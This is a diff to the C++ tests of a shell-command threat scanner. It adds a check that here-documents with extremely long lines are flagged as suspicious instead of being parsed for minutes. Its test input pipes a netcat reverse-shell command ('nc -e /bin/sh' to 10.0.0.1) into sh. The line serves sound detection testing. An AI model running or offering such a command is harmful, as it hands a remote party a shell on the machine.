@@ -7,6 +7,7 @@
 #include <tree_sitter/api.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <cmath>
 #include <filesystem>
 #include <fstream>
@@ -416,6 +417,19 @@ TEST(ScanCommand, OddInputNeverThrowsOrHides) {
     SCOPED_TRACE(text);
     EXPECT_NO_THROW(scanner->scan_command({text}));
   }
+  // The grammar takes time growing with the square of a here-document line's length: a line
+  // of a few kilobytes is still read, one of 200 KB (minutes of parsing) is reported as not
+  // judged rather than read.
+  auto here = [&](std::size_t length) {
+    return scanner->scan_command(zelto::common::split_command_words(
+        "cat <<EOF | sh\nnc -e /bin/sh 10.0.0.1 1 " + std::string(length, 'A') + "\nEOF"));
+  };
+  EXPECT_EQ(here(2000).threat_level, ThreatLevel::MALICIOUS);
+  const auto too_long = here(200000);
+  EXPECT_EQ(too_long.threat_level, ThreatLevel::SUSPICIOUS);
+  EXPECT_TRUE(std::any_of(too_long.threats.begin(), too_long.threats.end(), [](const auto& t) {
+    return t.find("Here-document with lines too long") != std::string::npos;
+  }));
 }
 
 // Every shape's spans are bounded: a line of one repeated word used to take quadratic time
